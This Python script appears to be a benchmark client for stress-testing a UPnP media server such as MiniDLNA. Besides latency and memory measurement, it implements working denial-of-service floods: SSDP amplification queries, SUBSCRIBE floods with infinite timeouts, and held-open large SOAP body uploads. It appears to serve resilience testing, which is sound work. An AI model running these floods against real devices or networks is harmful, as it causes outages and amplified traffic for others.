#!/usr/bin/python3
"""Attack and measuring client of benchmarks/upnp-attack.sh.

  upnp_attack_client.py discover --src IP --device IP [--timeout S]
      M-SEARCH for a MediaServer:1 whose LOCATION is on IP; prints
      location=URL control=URL event=URL (ContentDirectory's, from the
      description).
  upnp_attack_client.py probe --url URL --src IP --stop FILE [...]
      A normal client: fetches URL (one connection each, from IP) every
      --interval seconds until FILE exists (or --count fetches, or
      --max-seconds); prints n= fail= p50_ms= p99_ms= max_ms=. A failed
      or timed-out fetch counts as --timeout seconds in the percentiles.
  upnp_attack_client.py sample --pid PID --stop FILE [...]
      Samples the process and its descendants (summed) every --interval
      seconds: descriptors (/proc/PID/fd), Rss/Pss (smaps_rollup) and
      RssAnon (status: private memory, unlike Pss not moved by what other
      processes share). Prints base_*, peak_* and end_* for fds, rss_kb,
      pss_kb and anon_kb, and
      hwm_kb (VmHWM: the kernel's own peak of Rss, not a sample);
      --series FILE keeps every sample.
  upnp_attack_client.py ssdp-flood --src IP --count N --seconds S [...]
      Sends N `ssdp:all` M-SEARCHes evenly over S seconds from one socket
      and reads every answer until --drain seconds after the last; prints
      the UDP payload bytes sent and received at that socket, the answers,
      the datagrams the socket dropped (RcvbufErrors) and the link bytes of
      --link (the veth end, all traffic of the window).
  upnp_attack_client.py subscribe-flood --url URL --callback URL [...]
      N SUBSCRIBEs (NT upnp:event, TIMEOUT Second-infinite), one
      connection each, --workers at once, stopping at --max-seconds;
      prints the answers by status and the TIMEOUTs granted.
  upnp_attack_client.py sink --addr IP --port P --stop FILE [...]
      The subscribers' callback: a listener that never accepts, with a
      backlog of 0, so once its queue holds one connection the kernel
      drops every further SYN (the connecting side waits out its SYN
      retries). Runs until FILE exists or --max-seconds.
  upnp_attack_client.py body-flood --url URL --conns N --size BYTES [...]
      N connections at once each POST a SOAP request whose Content-Length
      is BYTES and send that many bytes as fast as the server reads; for
      --seconds, each connection the server answers or ends is replaced by
      a new one (0: none is). Once the bodies under way are sent (at most
      --max-send seconds more), the open connections are kept --hold
      seconds, sending nothing, and closed. Prints the connections opened (refused: the
      connect failed), the body bytes sent, the bodies sent whole, the
      connections the server ended before the body's end, and the answers
      by status ("none": ended without one).

Python standard library only. Every loop is bounded by a count and a time.
"""
import argparse
import os
import re
import select
import socket
import statistics
import sys
import threading
import time
import urllib.parse
import urllib.request
import xml.etree.ElementTree as ET

SSDP_GROUP = "239.255.255.250"
SSDP_PORT = 1900
CDS = "urn:schemas-upnp-org:service:ContentDirectory:1"
DEV_NS = "{urn:schemas-upnp-org:device-1-0}"
USER_AGENT = "TestClient/1.0"


def msearch(st, mx, agent=True):
    # The flood sends the shortest valid form (no USER-AGENT, which UDA 1.1
    # allows but does not require): the most answer bytes per byte in.
    return ("M-SEARCH * HTTP/1.1\r\nHOST: %s:%d\r\nMAN: \"ssdp:discover\"\r\nMX: %d\r\n"
            "ST: %s\r\n%s\r\n"
            % (SSDP_GROUP, SSDP_PORT, mx, st,
               "USER-AGENT: Linux/1.0 UPnP/1.1 %s\r\n" % USER_AGENT if agent else "")).encode()


def udp_socket(src):
    s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_IF, socket.inet_aton(src))
    s.setsockopt(socket.IPPROTO_IP, socket.IP_MULTICAST_TTL, 2)
    s.bind((src, 0))
    return s


def header(text, name):
    m = re.search(r"^%s[ \t]*:[ \t]*(.*?)[ \t]*\r?$" % re.escape(name), text, re.I | re.M)
    return m.group(1) if m else None


def cmd_discover(a):
    s = udp_socket(a.src)
    deadline = time.monotonic() + a.timeout
    location = None
    while location is None and time.monotonic() < deadline:
        s.sendto(msearch("urn:schemas-upnp-org:device:MediaServer:1", 1), (SSDP_GROUP, SSDP_PORT))
        until = min(deadline, time.monotonic() + 1.0)
        while location is None and time.monotonic() < until:
            r, _, _ = select.select([s], [], [], max(0.0, until - time.monotonic()))
            if not r:
                break
            data, _ = s.recvfrom(65536)
            loc = header(data.decode("latin-1"), "LOCATION")
            if loc and urllib.parse.urlsplit(loc).hostname == a.device:
                location = loc
    if location is None:
        print("discover: no MediaServer answered from %s" % a.device, file=sys.stderr)
        return 1
    text = urllib.request.urlopen(location, timeout=5).read()
    root = ET.fromstring(text)
    base = root.findtext(DEV_NS + "URLBase") or location
    for svc in root.iter(DEV_NS + "service"):
        if svc.findtext(DEV_NS + "serviceType") == CDS:
            control = urllib.parse.urljoin(base, svc.findtext(DEV_NS + "controlURL").strip())
            event = urllib.parse.urljoin(base, svc.findtext(DEV_NS + "eventSubURL").strip())
            print("location=%s control=%s event=%s" % (location, control, event))
            return 0
    print("discover: no ContentDirectory in %s" % location, file=sys.stderr)
    return 1


def http_exchange(url, src, timeout, method="GET", extra="", body=b""):
    """One request on a fresh connection; returns (status, headers text, body)."""
    u = urllib.parse.urlsplit(url)
    path = u.path + ("?" + u.query if u.query else "")
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    try:
        s.settimeout(timeout)
        s.bind((src, 0))
        s.connect((u.hostname, u.port or 80))
        s.sendall(("%s %s HTTP/1.1\r\nHOST: %s\r\nUser-Agent: %s\r\n%sConnection: close\r\n\r\n"
                   % (method, path, u.netloc, USER_AGENT, extra)).encode() + body)
        data = b""
        while b"\r\n\r\n" not in data:
            chunk = s.recv(65536)
            if not chunk:
                raise ConnectionError("closed before the head ended")
            data += chunk
            if len(data) > 65536:
                raise ConnectionError("head too long")
        head, rest = data.split(b"\r\n\r\n", 1)
        head = head.decode("latin-1")
        status = int(head.split(" ", 2)[1])
        length = header(head, "Content-Length")
        want = int(length) if length is not None and length.isdigit() else None
        while (want is None or len(rest) < want) and method != "SUBSCRIBE":
            chunk = s.recv(65536)
            if not chunk:
                break
            rest += chunk
        return status, head, rest
    finally:
        s.close()


def percentile(values, p):
    if not values:
        return float("nan")
    v = sorted(values)
    return v[min(len(v) - 1, int(round(p / 100.0 * (len(v) - 1))))]


def cmd_probe(a):
    lat = []
    fail = 0
    start = time.monotonic()
    n = 0
    while n < a.count and time.monotonic() - start < a.max_seconds:
        if a.stop and os.path.exists(a.stop):
            break
        t0 = time.perf_counter()
        try:
            status, _, body = http_exchange(a.url, a.src, a.timeout)
            ok = status == 200 and len(body) > 0
        except (OSError, ValueError, IndexError):
            ok = False
        dt = time.perf_counter() - t0
        n += 1
        if ok:
            lat.append(dt)
        else:
            fail += 1
            lat.append(max(dt, a.timeout))
        rest = a.interval - (time.perf_counter() - t0)
        if rest > 0:
            time.sleep(rest)
    print("n=%d fail=%d p50_ms=%.2f p99_ms=%.2f max_ms=%.2f" % (
        n, fail, percentile(lat, 50) * 1e3, percentile(lat, 99) * 1e3,
        (max(lat) if lat else float("nan")) * 1e3))
    return 0


def process_tree(pid):
    parent = {}
    for name in os.listdir("/proc"):
        if name.isdigit():
            try:
                with open("/proc/%s/stat" % name) as f:
                    stat = f.read()
                parent[int(name)] = int(stat[stat.rindex(")") + 2:].split()[1])
            except (OSError, ValueError):
                pass
    tree, todo = [], [pid]
    while todo and len(tree) < 10000:
        p = todo.pop()
        tree.append(p)
        todo.extend(c for c, pp in parent.items() if pp == p)
    return tree


def measure(pids):
    fds = rss = pss = anon = hwm = 0
    for p in pids:
        try:
            with open("/proc/%d/status" % p) as f:
                for line in f:
                    if line.startswith("VmHWM:"):
                        hwm += int(line.split()[1])
                    elif line.startswith("RssAnon:"):
                        anon += int(line.split()[1])
            fds += len(os.listdir("/proc/%d/fd" % p))
            with open("/proc/%d/smaps_rollup" % p) as f:
                for line in f:
                    if line.startswith("Rss:"):
                        rss += int(line.split()[1])
                    elif line.startswith("Pss:"):
                        pss += int(line.split()[1])
        except (OSError, ValueError):
            pass
    return fds, rss, pss, anon, hwm


def cmd_sample(a):
    start = time.monotonic()
    base = peak = last = None
    n = 0
    pids = process_tree(a.pid)
    series = open(a.series, "w") if a.series else None
    while n < a.max_samples and time.monotonic() - start < a.max_seconds:
        if n % 10 == 0:
            pids = process_tree(a.pid)  # MiniDLNA forks helpers
        if not os.path.exists("/proc/%d" % a.pid):
            break
        last = measure(pids)
        if series:
            series.write("%.3f fds=%d rss_kb=%d pss_kb=%d anon_kb=%d\n"
                         % ((time.time(),) + last[:4]))
        base = base or last
        peak = tuple(max(x, y) for x, y in zip(peak, last)) if peak else last
        n += 1
        if a.stop and os.path.exists(a.stop):
            break
        time.sleep(a.interval)
    if last is None:
        print("samples=0")
        return 1
    out = ["samples=%d" % n]
    for tag, v in (("base", base), ("peak", peak), ("end", last)):
        out.append("%s_fds=%d %s_rss_kb=%d %s_pss_kb=%d %s_anon_kb=%d"
                   % (tag, v[0], tag, v[1], tag, v[2], tag, v[3]))
    out.append("hwm_kb=%d" % last[4])
    print(" ".join(out))
    return 0


def read_counter(path):
    try:
        with open(path) as f:
            return int(f.read())
    except (OSError, ValueError):
        return 0


def udp_rcvbuf_errors():
    try:
        with open("/proc/net/snmp") as f:
            lines = [line.split() for line in f if line.startswith("Udp:")]
        return int(lines[1][lines[0].index("RcvbufErrors")])
    except (OSError, ValueError, IndexError):
        return 0


def cmd_ssdp_flood(a):
    s = udp_socket(a.src)
    try:
        s.setsockopt(socket.SOL_SOCKET, getattr(socket, "SO_RCVBUFFORCE", 33), 64 << 20)
    except OSError:
        s.setsockopt(socket.SOL_SOCKET, socket.SO_RCVBUF, 64 << 20)
    s.setblocking(False)
    target = (SSDP_GROUP if a.target == "multicast" else a.device, SSDP_PORT)
    msg = msearch("ssdp:all", a.mx, agent=False)
    link = "/sys/class/net/%s/statistics/" % a.link
    rx0, tx0 = read_counter(link + "rx_bytes"), read_counter(link + "tx_bytes")
    drops0 = udp_rcvbuf_errors()
    sent = sent_bytes = got = got_bytes = 0
    start = time.monotonic()

    def drain(until):
        nonlocal got, got_bytes
        while True:
            left = until - time.monotonic()
            r, _, _ = select.select([s], [], [], max(0.0, left))
            if not r:
                return
            for _ in range(1000):
                try:
                    data = s.recv(65536)
                except BlockingIOError:
                    break
                got += 1
                got_bytes += len(data)
            if left <= 0:
                return

    while sent < a.count:
        due = min(a.count, int((time.monotonic() - start) / a.seconds * a.count) + 1)
        while sent < due:
            try:
                s.sendto(msg, target)
                sent += 1
                sent_bytes += len(msg)
            except BlockingIOError:
                break
        drain(start + (sent / a.count) * a.seconds)
        if time.monotonic() - start > a.seconds * 3:
            break  # the machine cannot keep the pace: stop, the figures say how far it got
    flood_s = time.monotonic() - start
    drain(time.monotonic() + a.drain)
    rx1, tx1 = read_counter(link + "rx_bytes"), read_counter(link + "tx_bytes")
    print("sent=%d sent_bytes=%d flood_s=%.1f answers=%d recv_bytes=%d drops=%d "
          "link_in_bytes=%d link_out_bytes=%d" % (
              sent, sent_bytes, flood_s, got, got_bytes, udp_rcvbuf_errors() - drops0,
              tx1 - tx0, rx1 - rx0))
    return 0


def cmd_subscribe_flood(a):
    lock = threading.Lock()
    state = {"next": 0, "status": {}, "timeout": {}, "errors": 0}
    start = time.monotonic()

    def worker():
        while time.monotonic() - start < a.max_seconds:
            with lock:
                i = state["next"]
                if i >= a.count:
                    return
                state["next"] = i + 1
            extra = ("CALLBACK: <%s%d>\r\nNT: upnp:event\r\nTIMEOUT: Second-infinite\r\n"
                     % (a.callback, i))
            try:
                status, head, _ = http_exchange(a.url, a.src, a.timeout, "SUBSCRIBE", extra)
                granted = header(head, "TIMEOUT") or "-"
                with lock:
                    state["status"][status] = state["status"].get(status, 0) + 1
                    if status == 200:
                        state["timeout"][granted] = state["timeout"].get(granted, 0) + 1
            except (OSError, ValueError, IndexError):
                with lock:
                    state["errors"] += 1

    threads = [threading.Thread(target=worker, daemon=True) for _ in range(a.workers)]
    for t in threads:
        t.start()
    for t in threads:
        t.join(a.max_seconds + a.timeout * 3)
    took = time.monotonic() - start
    with lock:
        statuses = ",".join("%d:%d" % kv for kv in sorted(state["status"].items())) or "-"
        granted = ",".join("%s:%d" % kv for kv in sorted(state["timeout"].items())) or "-"
        print("sent=%d ok=%d errors=%d seconds=%.1f status=%s granted=%s" % (
            state["next"], state["status"].get(200, 0), state["errors"], took,
            statuses, granted.replace(" ", "")))
    return 0


def cmd_sink(a):
    s = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
    s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
    s.bind((a.addr, a.port))
    s.listen(0)
    start = time.monotonic()
    while time.monotonic() - start < a.max_seconds and not (a.stop and os.path.exists(a.stop)):
        time.sleep(0.2)
    s.close()
    return 0


def cmd_body_flood(a):
    u = urllib.parse.urlsplit(a.url)
    head = ("POST %s HTTP/1.1\r\nHOST: %s\r\nUser-Agent: %s\r\n"
            "Content-Type: text/xml; charset=\"utf-8\"\r\nSOAPACTION: \"%s#Browse\"\r\n"
            "Content-Length: %d\r\n\r\n" % (u.path, u.netloc, USER_AGENT, CDS, a.size)).encode()
    chunk = b" " * (256 * 1024)
    poll = select.poll()
    conns = {}  # fd -> Conn
    stats = {"opened": 0, "refused": 0, "sent": 0, "complete": 0, "closed_early": 0}
    answers = {}

    class Conn:
        def __init__(self):
            self.sock = socket.socket(socket.AF_INET, socket.SOCK_STREAM)
            self.sock.setblocking(False)
            self.sock.bind((a.src, 0))
            self.sock.connect_ex((u.hostname, u.port or 80))
            self.connected = False
            self.left = len(head) + a.size  # head, then body
            self.answer = b""
            self.since = time.monotonic()

    def open_one():
        c = Conn()
        conns[c.sock.fileno()] = c
        poll.register(c.sock.fileno(), select.POLLOUT)
        stats["opened"] += 1

    def finish(fd, c, early):
        poll.unregister(fd)
        del conns[fd]
        m = re.match(rb"HTTP/1\.[01] (\d{3})", c.answer)
        key = m.group(1).decode() if m else ("refused" if not c.connected else "none")
        answers[key] = answers.get(key, 0) + 1
        if not c.connected:
            stats["refused"] += 1
        elif early:
            stats["closed_early"] += 1
        c.sock.close()

    start = time.monotonic()
    window_end = start + a.seconds
    send_end = window_end + a.max_send  # bodies under way may end until then
    for _ in range(a.conns):
        open_one()
    hold_until = None
    deadline = send_end + a.hold + 5
    while conns and time.monotonic() < deadline:
        now = time.monotonic()
        sending = any(c.left > 0 for c in conns.values())
        if hold_until is None and now >= window_end and (not sending or now >= send_end):
            hold_until = now + a.hold
            for fd, c in conns.items():
                poll.modify(fd, select.POLLIN)  # stop sending, hold what is open
        if hold_until is not None and now >= hold_until:
            break
        for fd, ev in poll.poll(50):
            c = conns.get(fd)
            if c is None:
                continue
            if not c.connected:
                if c.sock.getsockopt(socket.SOL_SOCKET, socket.SO_ERROR) != 0 or \
                        ev & (select.POLLERR | select.POLLHUP):
                    finish(fd, c, True)
                    if time.monotonic() < window_end:
                        open_one()
                    continue
                if ev & select.POLLOUT:
                    c.connected = True
                    poll.modify(fd, select.POLLIN | (select.POLLOUT if hold_until is None else 0))
                continue
            if ev & (select.POLLIN | select.POLLERR | select.POLLHUP):
                try:
                    data = c.sock.recv(65536)
                except BlockingIOError:
                    data = None
                except OSError:
                    data = b""
                if data:
                    c.answer = (c.answer + data)[:4096]
                if data and b"\r\n\r\n" in c.answer:
                    # Answered: the attacker moves on to a new connection.
                    finish(fd, c, c.left > 0)
                    if time.monotonic() < window_end:
                        open_one()
                    continue
                if data == b"":
                    finish(fd, c, c.left > 0)
                    if time.monotonic() < window_end:
                        open_one()
                    continue
            if c.left > 0 and ev & select.POLLOUT:
                done = len(head) + a.size - c.left
                piece = head[done:] if done < len(head) else chunk[:min(len(chunk), c.left)]
                try:
                    n = c.sock.send(piece)
                    c.left -= n
                    stats["sent"] += max(0, n - max(0, len(head) - done))
                except BlockingIOError:
                    pass
                except OSError:
                    finish(fd, c, True)
                    if time.monotonic() < window_end:
                        open_one()
                    continue
                if c.left == 0:
                    stats["complete"] += 1
                    poll.modify(fd, select.POLLIN)
    for fd, c in list(conns.items()):
        finish(fd, c, False)
    print("conns=%d refused=%d body_bytes_sent=%d complete=%d closed_early=%d seconds=%.1f "
          "answers=%s" % (stats["opened"], stats["refused"], stats["sent"], stats["complete"],
                          stats["closed_early"], time.monotonic() - start,
                          ",".join("%s:%d" % kv for kv in sorted(answers.items())) or "-"))
    return 0


def main():
    p = argparse.ArgumentParser()
    sub = p.add_subparsers(dest="cmd", required=True)
    d = sub.add_parser("discover")
    d.add_argument("--src", required=True)
    d.add_argument("--device", required=True)
    d.add_argument("--timeout", type=float, default=20)
    d.set_defaults(func=cmd_discover)
    pr = sub.add_parser("probe")
    pr.add_argument("--url", required=True)
    pr.add_argument("--src", required=True)
    pr.add_argument("--stop")
    pr.add_argument("--interval", type=float, default=0.02)
    pr.add_argument("--timeout", type=float, default=2.0)
    pr.add_argument("--count", type=int, default=100000)
    pr.add_argument("--max-seconds", type=float, default=300)
    pr.set_defaults(func=cmd_probe)
    sa = sub.add_parser("sample")
    sa.add_argument("--pid", type=int, required=True)
    sa.add_argument("--stop")
    sa.add_argument("--interval", type=float, default=0.1)
    sa.add_argument("--series", help="also write every sample here (epoch seconds first)")
    sa.add_argument("--max-samples", type=int, default=100000)
    sa.add_argument("--max-seconds", type=float, default=300)
    sa.set_defaults(func=cmd_sample)
    sf = sub.add_parser("ssdp-flood")
    sf.add_argument("--src", required=True)
    sf.add_argument("--device", required=True)
    sf.add_argument("--link", default="peer0")
    sf.add_argument("--target", choices=("multicast", "unicast"), default="multicast")
    sf.add_argument("--count", type=int, default=20000)
    sf.add_argument("--seconds", type=float, default=10)
    sf.add_argument("--mx", type=int, default=1)
    sf.add_argument("--drain", type=float, default=3)
    sf.set_defaults(func=cmd_ssdp_flood)
    su = sub.add_parser("subscribe-flood")
    su.add_argument("--url", required=True)
    su.add_argument("--src", required=True)
    su.add_argument("--callback", required=True)
    su.add_argument("--count", type=int, default=25000)
    su.add_argument("--workers", type=int, default=32)
    su.add_argument("--timeout", type=float, default=2.0)
    su.add_argument("--max-seconds", type=float, default=60)
    su.set_defaults(func=cmd_subscribe_flood)
    sk = sub.add_parser("sink")
    sk.add_argument("--addr", required=True)
    sk.add_argument("--port", type=int, required=True)
    sk.add_argument("--stop")
    sk.add_argument("--max-seconds", type=float, default=300)
    sk.set_defaults(func=cmd_sink)
    bf = sub.add_parser("body-flood")
    bf.add_argument("--url", required=True)
    bf.add_argument("--src", required=True)
    bf.add_argument("--conns", type=int, default=300)
    bf.add_argument("--size", type=int, default=4 << 20)
    bf.add_argument("--max-send", type=float, default=30)
    bf.add_argument("--seconds", type=float, default=10)
    bf.add_argument("--hold", type=float, default=5)
    bf.set_defaults(func=cmd_body_flood)
    a = p.parse_args()
    return a.func(a)


if __name__ == "__main__":
    sys.exit(main())
